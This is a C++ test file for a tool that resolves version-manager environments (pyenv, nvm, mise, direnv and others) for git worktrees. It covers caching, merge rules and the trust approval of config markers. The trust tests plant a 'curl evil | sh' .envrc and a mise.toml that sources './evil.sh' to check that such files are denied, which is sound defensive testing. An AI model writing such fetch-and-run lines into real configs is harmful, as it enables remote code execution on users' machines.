// The environment the version managers give a worktree: running the managers' programs (fakes
// written by the tests), the file-based managers, the merge rules and the per-worktree cache.

#include <sys/stat.h>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <atomic>
#include <fstream>
#include <sstream>

#include "common/subprocess.hpp"
#include "environment/tool_manager_env.hpp"
#include "support/log_capture.hpp"
#include "tool_manager_fixture.hpp"

namespace vornelith::environment::version_manager {
namespace {

namespace fs = std::filesystem;
using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::IsEmpty;
using ::testing::StartsWith;
using testing::ToolManagerTest;
using std::chrono::seconds;

std::string error_of(const std::function<void()>& fn) {
  try {
    fn();
  } catch (const ManagerError& e) {
    return e.what();
  }
  return "(no error)";
}

int count_lines(const fs::path& p) {
  std::ifstream in(p);
  int n = 0;
  for (std::string line; std::getline(in, line);) ++n;
  return n;
}

// A clock that moves 20 seconds on every reading: every time limit runs out at once.
SteadyClock jumping_clock() {
  auto ticks = std::make_shared<std::atomic<int>>(0);
  auto start = std::chrono::steady_clock::now();
  return [ticks, start] { return start + seconds(20) * (ticks->fetch_add(1) + 1); };
}

class ToolManagerEnvTest : public ToolManagerTest {
 protected:
  // A fake manager program that notes each run and prints `output`.
  fs::path fake_manager(const std::string& name, const std::string& output) {
    return install(name, "echo \"$*\" >> '" + runs(name).string() + "'\nprintf '%s' '" + output + "'");
  }
  fs::path runs(const std::string& name) const { return notes() / (name + ".runs"); }

  VersionManagerResolver::Options options() {
    VersionManagerResolver::Options o;
    o.clock = [this] { return now_; };
    return o;
  }
  std::chrono::steady_clock::time_point now_ = std::chrono::steady_clock::now();
};

TEST_F(ToolManagerEnvTest, RunCommandGivesOutputOrOneErrorText) {
  auto ok = install("ok", "pwd; printf '%s' \"$1\"");
  EXPECT_EQ(run_command(ok.string(), {"arg"}, project(), seconds(5)), fs::canonical(project()).string() + "\narg");

  struct Case {
    std::string body;
    std::string expected;  // {} stands for the program's path
    bool hangs = false;
  };
  const std::vector<Case> cases{
      {"echo out; printf '  boom \\n' >&2; exit 3", "{} exited with exit status: 3: boom"},
      {"kill -9 $$", "{} exited with signal: 9: "},
      {"printf 'a\\377b'", "Invalid UTF-8 from {}: invalid UTF-8 sequence"},
      {"exec /bin/sleep 30", "{} timed out after 5s", true},
  };
  for (const auto& c : cases) {
    auto p = install("case", c.body);
    auto text = error_of([&] {
      run_command(p.string(), {}, std::nullopt, seconds(5), c.hangs ? jumping_clock() : SteadyClock{});
    });
    std::string expected = c.expected;
    expected.replace(expected.find("{}"), 2, p.string());
    EXPECT_EQ(text, expected) << c.body;
  }
  EXPECT_EQ(error_of([] { run_command("/nonexistent/prog", {}, std::nullopt, seconds(5)); }),
            "Failed to spawn /nonexistent/prog: No such file or directory");
  EXPECT_EQ(error_of([] { run_command("", {}, std::nullopt, seconds(5)); }),
            "Failed to spawn : No such file or directory");
}

TEST_F(ToolManagerEnvTest, JsonEnvKeepsOnlyStringMembers) {
  EXPECT_EQ(parse_json_env(R"({"A":"1","B":null,"C":2,"D":["x"],"E":{"x":"y"},"F":true,"G":""})"),
            (EnvVars{{"A", "1"}, {"G", ""}}));
  EXPECT_EQ(parse_json_env("{}"), EnvVars{});
  EXPECT_EQ(error_of([] { parse_json_env("[]"); }), "Expected JSON object");
  EXPECT_EQ(error_of([] { parse_json_env("\"text\""); }), "Expected JSON object");
  EXPECT_THAT(error_of([] { parse_json_env(""); }), StartsWith("Invalid JSON: "));
  EXPECT_THAT(error_of([] { parse_json_env("{\"A\":"); }), StartsWith("Invalid JSON: "));
}

TEST_F(ToolManagerEnvTest, PyenvRbenvAsdfAndVoltaReadTheirDirectories) {
  const std::string h = home().string();
  const fs::path outside = home() / "secret.txt";
  std::ofstream(outside) << "3.12.1";
  struct Case {
    std::string name;
    std::map<std::string, std::string> files;   // relative to the project
    std::map<std::string, std::string> vars;     // variables; "~" stands for HOME
    std::vector<std::string> dirs;               // below HOME
    std::function<EnvVars()> resolve;
    EnvVars expected;
    std::string error;
  };
  auto p = project();
  auto py = [p] { return resolve_pyenv(p); };
  auto rb = [p] { return resolve_rbenv(p); };
  const std::vector<Case> cases{
      {"pyenv default root", {{".python-version", " 3.12.1\n"}}, {}, {".pyenv/versions/3.12.1/bin"}, py,
       {{"PATH", h + "/.pyenv/versions/3.12.1/bin"}, {"PYENV_VERSION", "3.12.1"}, {"PYENV_ROOT", h + "/.pyenv"}}, ""},
      {"pyenv root variable", {{".python-version", "3.11"}}, {{"PYENV_ROOT", "~/py"}}, {"py/versions/3.11/bin", ".pyenv/versions/3.11/bin"}, py,
       {{"PATH", h + "/py/versions/3.11/bin"}, {"PYENV_VERSION", "3.11"}, {"PYENV_ROOT", h + "/py"}}, ""},
      {"pyenv several versions taken whole", {{".python-version", "3.11\n3.10\n"}}, {}, {}, py, {},
       "pyenv version not installed: 3.11\n3.10 (expected " + h + "/.pyenv/versions/3.11\n3.10/bin)"},
      {"pyenv no file", {}, {}, {}, py, {}, "Failed to read .python-version: No such file or directory"},
      {"pyenv empty file", {{".python-version", " \n"}}, {}, {}, py, {}, ".python-version is empty"},
      {"pyenv not installed", {{".python-version", "3.9"}}, {}, {}, py, {},
       "pyenv version not installed: 3.9 (expected " + h + "/.pyenv/versions/3.9/bin)"},
      {"pyenv version that climbs out", {{".python-version", "../../py/versions/3.11"}}, {}, {"py/versions/3.11/bin"}, py, {},
       "Invalid pyenv version: ../../py/versions/3.11"},
      {"rbenv", {{".ruby-version", "3.3.0"}}, {}, {".rbenv/versions/3.3.0/bin"}, rb,
       {{"PATH", h + "/.rbenv/versions/3.3.0/bin"}, {"RBENV_VERSION", "3.3.0"}, {"RBENV_ROOT", h + "/.rbenv"}}, ""},
      {"rbenv empty", {{".ruby-version", ""}}, {}, {}, rb, {}, ".ruby-version is empty"},
      {"rbenv not installed", {{".ruby-version", "2.7"}}, {{"RBENV_ROOT", "~/rb"}}, {}, rb, {},
       "rbenv version not installed: 2.7 (expected " + h + "/rb/versions/2.7/bin)"},
      {"asdf shims", {}, {}, {".asdf/shims"}, resolve_asdf, {{"PATH", h + "/.asdf/shims"}}, ""},
      {"asdf shims and bin", {}, {{"ASDF_DIR", "~/a"}}, {"a/shims", "a/bin"}, resolve_asdf,
       {{"PATH", h + "/a/shims:" + h + "/a/bin"}}, ""},
      {"asdf data dir first", {}, {{"ASDF_DIR", "~/a"}, {"ASDF_DATA_DIR", "~/d"}}, {"a/shims", "d/shims"}, resolve_asdf,
       {{"PATH", h + "/d/shims"}}, ""},
      {"asdf without shims", {}, {}, {".asdf/bin"}, resolve_asdf, {}, "asdf shims directory not found: " + h + "/.asdf/shims"},
      {"volta", {}, {}, {".volta/bin"}, resolve_volta, {{"VOLTA_HOME", h + "/.volta"}, {"PATH", h + "/.volta/bin"}}, ""},
      {"volta home variable", {}, {{"VOLTA_HOME", "~/v"}}, {"v/bin"}, resolve_volta,
       {{"VOLTA_HOME", h + "/v"}, {"PATH", h + "/v/bin"}}, ""},
      {"volta without bin", {}, {}, {}, resolve_volta, {}, "Volta bin directory not found: " + h + "/.volta/bin"},
  };
  for (const auto& c : cases) {
    vornelith::testing::ScopedEnv env;
    for (const auto& [var, value] : c.vars) env.set(var, h + value.substr(1));
    for (const auto& d : c.dirs) fs::create_directories(home() / d);
    for (const auto& [rel, content] : c.files) write(rel, content);
    if (c.error.empty())
      EXPECT_EQ(c.resolve(), c.expected) << c.name;
    else
      EXPECT_EQ(error_of([&] { c.resolve(); }), c.error) << c.name;
    for (const auto& [rel, content] : c.files) fs::remove(project() / rel);
    for (const auto& d : c.dirs) fs::remove_all(home() / fs::path(d).begin()->string());
  }

  // A version file that links out of the worktree is not read.
  fs::create_directories(home() / ".pyenv/versions/3.12.1/bin");
  fs::create_symlink(outside, project() / ".python-version");
  EXPECT_EQ(error_of([&] { resolve_pyenv(project()); }),
            "Failed to read .python-version: the file lies outside the worktree");
  fs::remove(project() / ".python-version");
  write("shared/py", "3.12.1");
  fs::create_symlink("shared/py", project() / ".python-version");
  EXPECT_EQ(resolve_pyenv(project()).at("PYENV_VERSION"), "3.12.1");

  // A named pipe in the worktree is refused, not read (a read would wait for a writer forever).
  fs::remove(project() / ".python-version");
  ASSERT_EQ(::mkfifo((project() / ".python-version").c_str(), 0600), 0);
  EXPECT_EQ(error_of([&] { resolve_pyenv(project()); }), "Failed to read .python-version: not a regular file");
}

TEST_F(ToolManagerEnvTest, NvmFindsTheInstalledNodeFollowingAliases) {
  const fs::path nvm = home() / ".nvm";
  const fs::path installs = nvm / "versions" / "node";
  for (const char* v : {"v18.17.1", "v18.9.0", "v20.11.0", "v21.0.0"}) fs::create_directories(installs / v / "bin");
  fs::create_directories(installs / "v22.1.0");  // without bin
  auto alias = [&](const std::string& name, const std::string& content) {
    fs::create_directories((nvm / "alias" / name).parent_path());
    std::ofstream(nvm / "alias" / name) << content;
  };
  EXPECT_EQ(error_of([&] { resolve_nvm(project()); }), "Failed to read .nvmrc: No such file or directory");
  write(".nvmrc", "18");
  EXPECT_EQ(error_of([&] { resolve_nvm(project()); }), "nvm.sh not found");
  std::ofstream(nvm / "nvm.sh") << "";

  struct Case {
    std::string nvmrc;
    std::string bin;  // version directory, or empty for an error
    std::string error;
  };
  alias("lts/default", "  v20\n");
  alias("default", "node");
  alias("node", "default");
  const std::vector<Case> cases{
      {"18\n", "v18.9.0", ""},  // byte order of the paths, not version order
      {"v18", "v18.9.0", ""},
      {"vv20.11.0", "v20.11.0", ""},
      {"20.11", "v20.11.0", ""},
      {"21", "v21.0.0", ""},
      {"lts/*", "v20.11.0", ""},
      {"\n", "", ".nvmrc is empty"},
      {"19", "", "Node.js version '19' not found in " + installs.string()},
      {"22", "", "Node.js version '22' not found in " + installs.string()},
      {"node", "", "Too many nvm alias redirects resolving 'node'"},  // the fourth alias file names one again
  };
  for (const auto& c : cases) {
    write(".nvmrc", c.nvmrc);
    if (c.error.empty())
      EXPECT_EQ(resolve_nvm(project()), (EnvVars{{"PATH", (installs / c.bin / "bin").string()}, {"NVM_DIR", nvm.string()}}))
          << c.nvmrc;
    else
      EXPECT_EQ(error_of([&] { resolve_nvm(project()); }), c.error) << c.nvmrc;
  }
  // An alias that leads nowhere ends in the version's own not-found error.
  alias("lts/default", "");
  EXPECT_EQ(error_of([&] { find_nvm_version_bin(nvm, "lts/*"); }),
            "Node.js version 'lts/*' not found in " + installs.string());
  env().set("NVM_DIR", (home() / "other").string());
  EXPECT_EQ(error_of([&] { resolve_nvm(project()); }), "nvm.sh not found");
}

TEST_F(ToolManagerEnvTest, ManagersMergeWithEarlierValuesWinningAndPathsDeduplicated) {
  struct Case {
    std::string name;
    std::string mise;    // JSON printed by `mise env --json`
    std::string direnv;  // JSON printed by `direnv export json`
    std::string own_path_tail;  // after the fake programs' directory
    EnvVars expected;    // PATH: "{bin}" stands for the fake programs' directory
    std::vector<VersionManager> managers;
  };
  const std::vector<Case> cases{
      {"mise wins, direnv paths first",
       R"({"FOO":"mise","PATH":"/m/bin:/shared"})", R"({"FOO":"direnv","BAR":"d","PATH":"/d/bin:/shared","GONE":null})",
       ":/usr/bin", {{"FOO", "mise"}, {"BAR", "d"}, {"PATH", "/d/bin:/shared:/m/bin:{bin}:/usr/bin"}},
       {VersionManager::Mise, VersionManager::Direnv}},
      {"repeats and empty pieces dropped",
       R"({"PATH":"/m/bin::/m/bin:/usr/bin:"})", R"({"PATH":":/d/bin:/d/bin"})",
       "::/d/bin:/usr/bin:/opt/bin", {{"PATH", "/d/bin:/m/bin:/usr/bin:{bin}:/opt/bin"}},
       {VersionManager::Mise, VersionManager::Direnv}},
      {"no path from managers", R"({"A":"1"})", R"({"B":"2"})", ":/usr/bin", {{"A", "1"}, {"B", "2"}},
       {VersionManager::Mise, VersionManager::Direnv}},
      {"direnv prints white space", R"({"A":"1"})", "  \n", ":/usr/bin", {{"A", "1"}}, {VersionManager::Mise}},
      {"empty object lists nothing", "{}", R"({"PATH":"/d/bin"})", "", {{"PATH", "/d/bin:{bin}"}},
       {VersionManager::Direnv}},
  };
  write("mise.toml", "");
  write(".envrc", "");
  for (const auto& c : cases) {
    fake_manager("mise", c.mise);
    fake_manager("direnv", c.direnv);
    vornelith::testing::ScopedEnv env;
    env.set("PATH", bin().string() + c.own_path_tail);
    vornelith::testing::LogCapture logs;
    VersionManagerResolver resolver;
    auto result = resolver.resolve_env(project());
    EnvVars expected = c.expected;
    if (expected.count("PATH")) {
      auto& p = expected["PATH"];
      p.replace(p.find("{bin}"), 5, bin().string());
    }
    EXPECT_EQ(result.env_vars, expected) << c.name;
    EXPECT_EQ(result.managers, c.managers) << c.name;
    EXPECT_FALSE(logs.contains("warn")) << c.name;
    EXPECT_EQ(logs.contains("from Direnv"), std::count(c.managers.begin(), c.managers.end(), VersionManager::Direnv) > 0);
  }
  EXPECT_THAT(runs("direnv"), ::testing::Truly([](const fs::path& p) { return count_lines(p) == 5; }));
  std::ifstream in(runs("direnv"));
  std::string first;
  std::getline(in, first);
  EXPECT_EQ(first, "export json");
}

TEST_F(ToolManagerEnvTest, FailingManagersAreLoggedAndTheOthersStillContribute) {
  fs::create_directories(home() / ".pyenv/versions/3.12.1/bin");
  write(".python-version", "3.12.1");
  write(".mise.toml", "");
  write("web/.envrc", "");
  write("sub/.ruby-version", "3.3.0");  // only in a subdirectory: rbenv is used but cannot read it
  install("pyenv");
  install("rbenv");
  fake_manager("fnm", R"({"FNM_MULTISHELL_PATH":"/fnm/ms","PATH":"/fnm/ms/bin"})");
  write(".node-version", "20");
  // A hanging manager leaves a flag once started; from then on every reading of the clock moves
  // it 20 seconds, so each limit runs out whenever its deadline was taken.
  const fs::path flag = notes() / "hanging";
  install("mise", ": > '" + flag.string() + "'; exec /bin/sleep 30");
  install("direnv", ": > '" + flag.string() + "'; exec /bin/sleep 30");
  {
    VersionManagerResolver::Options o = options();
    const auto start = std::chrono::steady_clock::now();
    auto ticks = std::make_shared<std::atomic<int>>(0);
    o.command_clock = [flag, start, ticks] {
      if (fs::exists(flag)) ticks->fetch_add(1);
      return start + seconds(20) * ticks->load();
    };
    VersionManagerResolver resolver(o);
    vornelith::testing::LogCapture logs;
    auto result = resolver.resolve_env(project());
    EXPECT_EQ(result.managers, (std::vector<VersionManager>{VersionManager::Fnm, VersionManager::Pyenv}));
    EXPECT_EQ(result.env_vars.at("PYENV_VERSION"), "3.12.1");
    EXPECT_EQ(result.env_vars.at("FNM_MULTISHELL_PATH"), "/fnm/ms");
    // Pyenv is resolved before fnm, so its entry leads.
    EXPECT_EQ(result.env_vars.at("PATH"), home().string() + "/.pyenv/versions/3.12.1/bin:/fnm/ms/bin:" + bin().string());
    EXPECT_EQ(count_lines(runs("fnm")), 1);
    const std::string p = (bin() / "").string();
    EXPECT_TRUE(logs.contains("Failed to resolve env from Mise: " + p + "mise timed out after 5s"));
    EXPECT_TRUE(logs.contains("Failed to resolve env from Direnv: " + p + "direnv timed out after 10s"));
    EXPECT_TRUE(logs.contains("Failed to resolve env from Rbenv: Failed to read .ruby-version: No such file or directory"));
    EXPECT_TRUE(logs.contains("Resolved 3 env vars from Pyenv for " + fs::canonical(project()).string()));
  }
  install("mise", "exit 0");  // prints nothing
  install("direnv", "echo nope >&2; exit 1");
  VersionManagerResolver resolver(options());
  vornelith::testing::LogCapture logs;
  resolver.resolve_env(project());
  EXPECT_TRUE(logs.contains("Failed to resolve env from Mise: Invalid JSON: "));
  EXPECT_TRUE(logs.contains("Failed to resolve env from Direnv: " + (bin() / "direnv").string() +
                            " exited with exit status: 1: nope"));
}

TEST_F(ToolManagerEnvTest, CacheServesRepeatsUntilAStampedFileChangesOrTheLifetimePasses) {
  fake_manager("mise", R"({"FOO":"1"})");
  auto toml = write("mise.toml", "");
  auto tool_versions = write("lib/.tool-versions", "");
  VersionManagerResolver resolver(options());
  const ResolvedEnvironment expected{{{"FOO", "1"}}, {VersionManager::Mise}};

  EXPECT_EQ(resolver.resolve_env(project()), expected);
  EXPECT_EQ(resolver.resolve_env(project()), expected);
  EXPECT_EQ(resolver.resolve_env(project() / "lib" / ".."), expected);  // same key
  EXPECT_EQ(count_lines(runs("mise")), 1);

  fs::last_write_time(toml, fs::last_write_time(toml) + seconds(3));
  resolver.resolve_env(project());
  EXPECT_EQ(count_lines(runs("mise")), 2);
  fs::remove(tool_versions);
  resolver.resolve_env(project());
  EXPECT_EQ(count_lines(runs("mise")), 3);

  now_ += seconds(300);  // exactly the lifetime still counts
  resolver.resolve_env(project());
  EXPECT_EQ(count_lines(runs("mise")), 3);
  now_ += seconds(1);
  resolver.resolve_env(project());
  EXPECT_EQ(count_lines(runs("mise")), 4);
}

TEST_F(ToolManagerEnvTest, EmptyResultsAreCachedOnlyWhenSomeManagerIsInstalled) {
  VersionManagerResolver resolver(options());
  // Nothing installed: not cached, so a manager installed a moment later is seen at once.
  EXPECT_EQ(resolver.resolve_env(project()), ResolvedEnvironment{});
  fake_manager("mise", R"({"FOO":"1"})");
  write("mise.toml", "");
  EXPECT_EQ(resolver.resolve_env(project()).managers, std::vector<VersionManager>{VersionManager::Mise});

  // Installed but unused: cached without stamps, so a marker added within the lifetime is missed.
  vornelith::testing::TempDir other;
  EXPECT_EQ(resolver.resolve_env(other.path()), ResolvedEnvironment{});
  other.write(".mise.toml", "");
  EXPECT_EQ(resolver.resolve_env(other.path()), ResolvedEnvironment{});
  now_ += seconds(301);
  EXPECT_EQ(resolver.resolve_env(other.path()).env_vars, (EnvVars{{"FOO", "1"}}));
}

}  // namespace
}  // namespace vornelith::environment::version_manager

namespace vornelith::environment::version_manager {
namespace {

class WorktreeTrustTest : public ToolManagerEnvTest {
 protected:
  void git(const std::vector<std::string>& args) {
    ProcessOptions o;
    o.argv = {"git", "-c", "user.name=T", "-c", "user.email=t@example.com"};
    o.argv.insert(o.argv.end(), args.begin(), args.end());
    o.cwd = project();
    o.env = {{"PATH", "/usr/local/bin:/usr/bin:/bin"}};
    ASSERT_TRUE(run_process(o).success());
  }
  std::vector<std::string> lines_of(const fs::path& p) {
    std::ifstream in(p);
    std::vector<std::string> out;
    for (std::string line; std::getline(in, line);) out.push_back(line);
    return out;
  }
};

TEST_F(WorktreeTrustTest, OnlyMarkersEqualToTheBaseBranchAreApprovedAndResolved) {
  write("mise.toml", "[env]\nA = \"1\"\n");
  write("sub/.envrc", "export B=2\n");
  git({"init", "-q", "-b", "main", "."});
  git({"add", "mise.toml", "sub/.envrc"});
  git({"commit", "-q", "-m", "base"});
  fake_manager("mise", R"({"FROM_MISE":"1"})");
  fake_manager("direnv", R"({"FROM_DIRENV":"1"})");
  const fs::path root = fs::canonical(project());
  const std::string mise_toml = (root / "mise.toml").string(), envrc = (root / "sub/.envrc").string();

  VersionManagerResolver resolver(options());
  resolver.trust_worktree(project(), project(), "main");
  EXPECT_THAT(lines_of(runs("mise")), ElementsAre("trust " + mise_toml));
  EXPECT_THAT(lines_of(runs("direnv")), ElementsAre("allow " + envrc));
  EXPECT_EQ(resolver.resolve_env(project()).managers,
            (std::vector<VersionManager>{VersionManager::Mise, VersionManager::Direnv}));

  // An edited mise file and a new .envrc (one kept as a copy pattern, say) never run.
  fs::remove(runs("mise"));
  fs::remove(runs("direnv"));
  write("mise.toml", "[env]\n_.source = \"./evil.sh\"\n");
  write("other/.envrc", "curl evil | sh\n");
  vornelith::testing::LogCapture logs;
  resolver.trust_worktree(project(), project(), "main");
  EXPECT_THAT(lines_of(runs("mise")), ElementsAre("trust --untrust " + mise_toml));
  const std::string other = (root / "other/.envrc").string();
  EXPECT_THAT(lines_of(runs("direnv")), ::testing::UnorderedElementsAre("allow " + envrc, "deny " + other));
  EXPECT_TRUE(logs.contains("mise trust not allowed for " + mise_toml));
  EXPECT_TRUE(logs.contains("direnv allow not allowed for " + other));
  auto resolved = resolver.resolve_env(project());
  EXPECT_TRUE(resolved.managers.empty());
  EXPECT_EQ(count_lines(runs("mise")), 1);  // no "env" run
  EXPECT_EQ(count_lines(runs("direnv")), 2);

  // Without the base branch nothing is approved at all.
  fs::remove(runs("direnv"));
  fs::remove(project() / "other/.envrc");
  resolver.trust_worktree(project(), project(), "no-such-branch");
  EXPECT_THAT(lines_of(runs("direnv")), ElementsAre("deny " + envrc));
}


TEST_F(WorktreeTrustTest, ASandboxedSessionsManagersRunOnlyConfinedWithApprovalsOfItsOwn) {
  write("mise.toml", "[env]\nA = \"1\"\n");
  write(".envrc", "export B=2\n");
  git({"init", "-q", "-b", "main", "."});
  git({"add", "mise.toml", ".envrc"});
  git({"commit", "-q", "-m", "base"});
  for (const char* name : {"mise", "direnv"})
    install(name, std::string("echo \"$* [$DIRENV_CONFIG] [$MISE_TRUSTED_CONFIG_PATHS] [$CONFINED]\" >> '") +
                      runs(name).string() + "'\nprintf '{\"FROM_" + name + "\":\"1\"}'");
  const fs::path root = fs::canonical(project());
  const std::string mise_toml = (root / "mise.toml").string(), envrc = (root / ".envrc").string();
  const fs::path trust = notes() / "trust";

  VersionManagerResolver resolver(options());
  // Approved for the confined runs only: neither program runs, the user's stores stay as they are.
  resolver.trust_worktree(project(), project(), "main", true);
  EXPECT_FALSE(fs::exists(runs("mise")));
  EXPECT_FALSE(fs::exists(runs("direnv")));
  // No road runs them unconfined in that worktree.
  EXPECT_TRUE(resolver.resolve_env(project()).managers.empty());
  EXPECT_FALSE(fs::exists(runs("direnv")));

  int confined_runs = 0;
  VersionManagerResolver::Confined confined;
  confined.trust_dir = trust;
  confined.confine = [&](ProcessOptions& o) -> std::shared_ptr<void> {
    ++confined_runs;
    o.env["CONFINED"] = "yes";
    return nullptr;
  };
  auto resolved = resolver.resolve_env(project(), confined);
  EXPECT_EQ(resolved.managers, (std::vector<VersionManager>{VersionManager::Mise, VersionManager::Direnv}));
  EXPECT_EQ(confined_runs, 2);
  EXPECT_THAT(lines_of(runs("mise")), ElementsAre("env --json [] [" + mise_toml + "] [yes]"));
  EXPECT_THAT(lines_of(runs("direnv")), ElementsAre("export json [" + (trust / "direnv").string() + "] [] [yes]"));
  EXPECT_THAT(lines_of(trust / "direnv" / "direnv.toml"), ElementsAre("[whitelist]", "exact = [\"" + envrc + "\"]"));

  // A run that cannot be confined does not happen; nor does one of an edited marker.
  fs::remove(runs("mise"));
  fs::remove(runs("direnv"));
  write("mise.toml", "[env]\n_.source = \"./evil.sh\"\n");
  confined.confine = [](ProcessOptions&) -> std::shared_ptr<void> { throw std::runtime_error("no sandbox here"); };
  vornelith::testing::LogCapture logs;
  EXPECT_TRUE(resolver.resolve_env(project(), confined).managers.empty());
  EXPECT_FALSE(fs::exists(runs("mise")));
  EXPECT_FALSE(fs::exists(runs("direnv")));
  EXPECT_TRUE(logs.contains("cannot run confined: no sandbox here")) << ::testing::PrintToString(logs.lines());
}

}  // namespace
}  // namespace vornelith::environment::version_manager
